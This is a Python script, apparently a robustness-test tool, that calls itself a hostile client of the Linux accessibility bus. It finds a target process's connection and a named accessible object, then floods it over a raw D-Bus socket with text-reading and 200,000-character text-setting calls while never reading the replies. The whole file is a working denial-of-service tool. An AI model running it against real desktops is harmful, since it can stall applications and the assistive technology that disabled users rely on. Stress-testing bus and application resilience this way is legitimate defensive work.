#!/usr/bin/python3
"""A client of the accessibility bus that means harm: it floods a program's
objects with calls and never reads the replies, on a connection of its own
spoken in raw D-Bus so that nothing reads on its behalf.

    hostile_client.py PID NAME SECONDS CALL...

finds the connection of process PID on the accessibility bus and its entry
named NAME, sends that entry CALL (GetText, GetState, SetTextContents) for
SECONDS, round robin, and prints how many calls it sent."""

import os
import socket
import struct
import sys
import time

from gi.repository import Gio, GLib

ROOT = "/org/a11y/atspi/accessible/root"
LIMIT_SECONDS = 60


def accessibility_bus():
    session = Gio.bus_get_sync(Gio.BusType.SESSION, None)
    reply = session.call_sync("org.a11y.Bus", "/org/a11y/bus", "org.a11y.Bus", "GetAddress", None,
                              GLib.VariantType("(s)"), Gio.DBusCallFlags.NONE, 5000, None)
    return reply.unpack()[0]


def connection_of(address, pid):
    bus = Gio.DBusConnection.new_for_address_sync(
        address, Gio.DBusConnectionFlags.AUTHENTICATION_CLIENT | Gio.DBusConnectionFlags.MESSAGE_BUS_CONNECTION,
        None, None)
    deadline = time.monotonic() + LIMIT_SECONDS
    while time.monotonic() < deadline:
        names = bus.call_sync("org.freedesktop.DBus", "/org/freedesktop/DBus", "org.freedesktop.DBus", "ListNames",
                              None, None, Gio.DBusCallFlags.NONE, 5000, None).unpack()[0]
        for name in names:
            if not name.startswith(":"):
                continue
            try:
                owner = bus.call_sync("org.freedesktop.DBus", "/org/freedesktop/DBus", "org.freedesktop.DBus",
                                      "GetConnectionUnixProcessID", GLib.Variant("(s)", (name,)), None,
                                      Gio.DBusCallFlags.NONE, 5000, None).unpack()[0]
            except GLib.Error:
                continue
            if owner == pid:
                return name
        time.sleep(0.1)
    sys.exit("no connection of process %d" % pid)


def entry_named(bus, target, name):
    queue, seen = [ROOT], 0
    while queue and seen < 5000:
        path = queue.pop(0)
        seen += 1
        def ask(member, reply):
            return bus.call_sync(target, path, "org.a11y.atspi.Accessible", member, None, GLib.VariantType(reply),
                                 Gio.DBusCallFlags.NONE, 5000, None).unpack()[0]
        if path != ROOT and ask("GetRole", "(u)") == 79 and bus.call_sync(
                target, path, "org.freedesktop.DBus.Properties", "Get",
                GLib.Variant("(ss)", ("org.a11y.atspi.Accessible", "Name")), None, Gio.DBusCallFlags.NONE, 5000,
                None).unpack()[0] == name:
            return path
        queue.extend(child for _, child in ask("GetChildren", "(a(so))"))
    sys.exit("no entry named %r" % name)


def pad(data, alignment):
    return data + b"\0" * (-len(data) % alignment)


def string(code, text, signature):
    encoded = text.encode()
    field = struct.pack("<B", code) + struct.pack("<B", len(signature)) + signature.encode() + b"\0"
    field = pad(field, 4) + struct.pack("<I", len(encoded)) + encoded + b"\0"
    if signature == "g":
        field = struct.pack("<B", code) + b"\x01g\0" + struct.pack("<B", len(encoded)) + encoded + b"\0"
    return field


def method_call(serial, destination, path, interface, member, signature, body):
    fields = [string(1, path, "o"), string(2, interface, "s"), string(3, member, "s"), string(6, destination, "s")]
    if signature:
        fields.append(string(8, signature, "g"))
    array = b""
    for f in fields:
        array = pad(array, 8) + f
    header = struct.pack("<cBBBII", b"l", 1, 0, 1, len(body), serial) + struct.pack("<I", len(array)) + array
    return pad(header, 8) + body


def body_of(call):
    if call == "GetText":
        return "org.a11y.atspi.Text", "ii", struct.pack("<ii", 0, -1)
    if call == "SetTextContents":
        text = ("x" * 200000).encode()
        return "org.a11y.atspi.EditableText", "s", struct.pack("<I", len(text)) + text + b"\0"
    return "org.a11y.atspi.Accessible", "", b""


def main(argv):
    pid, name, seconds, calls = int(argv[1]), argv[2], float(argv[3]), argv[4:]
    address = accessibility_bus()
    target = connection_of(address, pid)
    bus = Gio.DBusConnection.new_for_address_sync(
        address, Gio.DBusConnectionFlags.AUTHENTICATION_CLIENT | Gio.DBusConnectionFlags.MESSAGE_BUS_CONNECTION,
        None, None)
    entry = entry_named(bus, target, name)
    path = address.split("path=", 1)[1].split(",", 1)[0] if "path=" in address else None
    sock = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
    if path is None:
        sock.connect("\0" + address.split("abstract=", 1)[1].split(",", 1)[0])
    else:
        sock.connect(path)
    sock.sendall(b"\0AUTH EXTERNAL " + str(os.getuid()).encode().hex().encode() + b"\r\n")
    if not sock.recv(4096).startswith(b"OK"):
        sys.exit("the bus refused us")
    sock.sendall(b"BEGIN\r\n")
    sock.sendall(method_call(1, "org.freedesktop.DBus", "/org/freedesktop/DBus", "org.freedesktop.DBus", "Hello",
                             "", b""))
    # From here on nothing is read: the replies pile up for us.
    sock.settimeout(seconds)
    serial = 2
    sent = 0
    deadline = time.monotonic() + seconds
    while time.monotonic() < deadline:
        call = calls[serial % len(calls)]
        interface, signature, body = body_of(call)
        message = method_call(serial, target, entry, interface, call, signature, body)
        serial += 1
        try:
            sock.sendall(message)
        except OSError:  # the bus stopped reading us, or let us go
            break
        sent += 1
    print("sent %d" % sent, flush=True)
    sock.close()


if __name__ == "__main__":
    main(sys.argv)
